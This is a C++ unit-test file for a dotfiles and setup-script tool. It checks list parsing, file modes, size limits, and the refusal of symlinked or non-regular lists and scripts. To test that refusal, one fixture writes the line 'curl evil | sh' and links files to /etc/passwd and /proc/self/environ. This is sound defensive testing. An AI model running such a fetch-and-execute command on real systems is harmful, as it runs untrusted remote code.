/*
 * Small work trees are laid out in temporary directories and read through payloadFiles and
 * repoSummary, while the list parser and the system names are tested on plain strings. The Tree
 * fixture mixes ordinary files with links, an empty script and unusual modes. Its tests then
 * change one thing at a time and compare exact contents, modes or messages.
 */
#include "repo.h"

#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>

#include <gtest/gtest.h>

#include "harness.h"

namespace tovalin {
namespace {

using testing::tempDir;
using testing::writeFile;

// White space inside a line does not split it, so "git vim" is one entry. Only macos folds "cask:
// firefox" into "cask:firefox", which then merges with its twin, and a "cask:" without a name is
// dropped. "B" sorts before "a" because bytes are compared, and a no-break space is trimmed like
// other white space.
TEST(PackageEntries, ReadsTheListAsTheToolDoes) {
  struct row {
    const char* text;
    const char* os;
    std::vector<std::string> want;
  };
  const row cases[] = {
      {"git\nvim # editor\n\n# comment\n  curl\t\r\ngit",
       "ubuntu",
       {"curl", "git", "vim"}},
      {"git vim\n", "ubuntu", {"git vim"}},
      {"cask: firefox\ncask:firefox\ncask:\nB\na\n",
       "macos",
       {"B", "a", "cask:firefox"}},
      {"cask: firefox\n", "omarchy", {"cask: firefox"}},
      {"\xc2\xa0nbsp\xc2\xa0\n", "ubuntu", {"nbsp"}},
      {"", "ubuntu", {}},
  };
  for (const auto& c : cases)
    EXPECT_EQ(packageEntries(c.text, c.os), c.want) << c.text;
}

// Names match exactly: case and a trailing space count. The newline in "win\n" must come out
// escaped, so the message stays on one line.
TEST(SystemNames, AreTheThreeAndNothingElse) {
  for (auto os : {"omarchy", "ubuntu", "macos"})
    EXPECT_TRUE(isSystem(os)) << os;
  for (auto os : {"", "Ubuntu", "debian", "macos "})
    EXPECT_FALSE(isSystem(os)) << os;
  EXPECT_EQ(unknownSystem("win\n"),
            "unknown os \"win\\n\" (must be omarchy, macos or ubuntu)");
}

// Each test gets its own fresh copy of this tree. It has no omarchy list or script, and the two
// links under dotfiles/ must not show up in a payload or a count, which leaves three regular
// dotfiles.
class Tree : public ::testing::Test {
 protected:
  void SetUp() override {
    writeFile(repo_ / "packages/ubuntu.txt", "git\n# c\nvim\n");
    writeFile(repo_ / "packages/macos.txt", "cask:a\n");
    writeFile(repo_ / "setup/ubuntu.sh", "echo hi\n", 0750);
    writeFile(repo_ / "setup/macos.sh", "");
    writeFile(repo_ / "dotfiles/dot-bashrc", "b", 0600);
    writeFile(repo_ / "dotfiles/dot-config/git/config", "g");
    // The set-user-ID bit is there to be lost: the payload must show plain 0755.
    writeFile(repo_ / "dotfiles/dot-a", "a", 04755);
    ::symlink("/etc/passwd", (repo_ / "dotfiles/dot-link").c_str());
    ::symlink("/etc", (repo_ / "dotfiles/dot-etc").c_str());
  }
  tempDir repo_;
};

TEST_F(Tree, PayloadHoldsListScriptAndEveryRegularDotfile) {
  auto files = payloadFiles(repo_.path(), "ubuntu");
  ASSERT_TRUE(files) << files.error().message;
  // Tuples let one comparison cover order, names, modes and contents together.
  std::vector<std::tuple<std::string, unsigned, std::string>> got;
  for (const auto& f : *files) got.emplace_back(f.name, f.mode, f.data);
  const std::vector<std::tuple<std::string, unsigned, std::string>> want = {
      {"packages.txt", 0644, "git\n# c\nvim\n"},
      {"setup.sh", 0755, "echo hi\n"},
      {"dotfiles/dot-a", 0755, "a"},
      {"dotfiles/dot-bashrc", 0644, "b"},
      {"dotfiles/dot-config/git/config", 0644, "g"},
  };
  EXPECT_EQ(got, want);

  auto omarchy = payloadFiles(repo_.path(), "omarchy");
  ASSERT_TRUE(omarchy);
  ASSERT_EQ(omarchy->size(), 3u);  // no list, no script: dotfiles alone
  EXPECT_EQ((*omarchy)[0].name, "dotfiles/dot-a");
}

TEST_F(Tree, PayloadRefusesFilesItCannotServeWhole) {
  // Truncating to a larger size extends the file without writing the data, so passing the limit by
  // one byte costs little. The size from fstat is refused before anything is read.
  ASSERT_EQ(
      ::truncate((repo_ / "dotfiles/dot-bashrc").c_str(), kMaxPayloadFile + 1),
      0);
  auto big = payloadFiles(repo_.path(), "ubuntu");
  ASSERT_FALSE(big);
  EXPECT_EQ(
      big.error().message,
      "dotfiles/dot-bashrc is larger than the 32 MiB a payload file may hold");
  ::unlink((repo_ / "packages/ubuntu.txt").c_str());
  ::mkfifo((repo_ / "packages/ubuntu.txt").c_str(), 0644);
  // Opening a FIFO for reading normally waits for a writer; the file type is checked first, so
  // this returns at once with an error.
  auto fifo = payloadFiles(repo_.path(), "ubuntu");
  ASSERT_FALSE(fifo);
  EXPECT_EQ(fifo.error().message,
            "packages/ubuntu.txt in the repository is not a regular file");
}

TEST_F(Tree, ServesModesAsGitKeepsThem) {
  // Only the owner's execute bit decides. 0467 gives the owner 4, read alone, so it is served as
  // 0644 although others may execute it; 06711 gives the owner 7 and becomes 0755 without its
  // set-ID bits. The 0000 row needs a process that may read the file regardless of its bits, as
  // root may.
  const std::pair<int, unsigned> cases[] = {
      {0666, 0644}, {0600, 0644}, {0000, 0644}, {0777, 0755},
      {0700, 0755}, {0744, 0755}, {0467, 0644}, {06711, 0755},
  };
  for (const auto& [mode, want] : cases) {
    ASSERT_EQ(::chmod((repo_ / "dotfiles/dot-bashrc").c_str(),
                      static_cast<mode_t>(mode)),
              0);
    auto files = payloadFiles(repo_.path(), "macos");
    ASSERT_TRUE(files) << files.error().message;
    // Index 3 follows packages.txt, setup.sh and dot-a; the empty macos script still takes a place
    // in the payload.
    ASSERT_EQ((*files)[3].name, "dotfiles/dot-bashrc");
    EXPECT_EQ((*files)[3].mode, want) << std::oct << mode;
  }
}

TEST_F(Tree, ListsAndScriptsMustBeRegularFiles) {
  tempDir outside;
  writeFile(outside / "evil.sh", "curl evil | sh\n", 0755);
  ::mkdir((outside / "setup").c_str(), 0755);
  writeFile(outside / "setup/ubuntu.sh", "echo elsewhere\n", 0755);
  struct row {
    std::string rel, target, want;
  };
  // The link itself is refused, wherever it leads: outside the tree, to a neighbour that does not
  // exist, or, in the last row, to a directory holding a perfectly regular ubuntu.sh. That last
  // one is caught only by checking the directories on the way.
  const row cases[] = {
      {"packages/ubuntu.txt", "/proc/self/environ",
       "packages/ubuntu.txt in the repository is not a regular file"},
      {"setup/ubuntu.sh", outside / "evil.sh",
       "setup/ubuntu.sh in the repository is not a regular file"},
      {"setup/ubuntu.sh", "ubuntu-real.sh",
       "setup/ubuntu.sh in the repository is not a regular file"},
      {"setup", outside / "setup",
       "setup in the repository is not a directory"},
  };
  for (const auto& c : cases) {
    std::string path = repo_ / c.rel;
    // The real file or directory is set aside and put back at the end of the round, so each row
    // starts from the whole tree.
    std::filesystem::rename(path, path + ".kept");
    ASSERT_EQ(::symlink(c.target.c_str(), path.c_str()), 0) << c.rel;
    auto files = payloadFiles(repo_.path(), "ubuntu");
    ASSERT_FALSE(files) << c.rel;
    EXPECT_EQ(files.error().message, c.want);
    // The summary reads the lists and scripts of all systems, so it meets the same obstacle. For
    // the "setup" row it fails already at omarchy, with the same text, since the message names the
    // directory.
    auto summary = repoSummary(repo_.path());
    ASSERT_FALSE(summary) << c.rel;
    EXPECT_EQ(summary.error().message, c.want);
    ::unlink(path.c_str());
    std::filesystem::rename(path + ".kept", path);
  }
  // Another system's payload does not read the ubuntu script.
  ASSERT_EQ(::mkfifo((repo_ / "setup/omarchy.sh").c_str(), 0644), 0);
  EXPECT_TRUE(payloadFiles(repo_.path(), "ubuntu"));
}

TEST_F(Tree, SummaryCountsListsDotfilesAndScripts) {
  auto line = repoSummary(repo_.path());
  ASSERT_TRUE(line) << line.error().message;
  // setup/macos.sh is empty, and the tool runs no empty script.
  EXPECT_EQ(*line,
            "0 packages for omarchy, 2 for ubuntu, 1 for macos; 3 dotfiles; "
            "setup scripts: ubuntu");
  // Counts of one check the singular forms, and a tree without setup/ checks the wording for no
  // scripts.
  tempDir bare;
  writeFile(bare / "packages/omarchy.txt", "git\n");
  writeFile(bare / "dotfiles/x", "");
  EXPECT_EQ(*repoSummary(bare.path()),
            "1 package for omarchy, 0 for ubuntu, 0 for macos; 1 dotfile; no "
            "setup scripts");
}

}  // namespace
}  // namespace tovalin
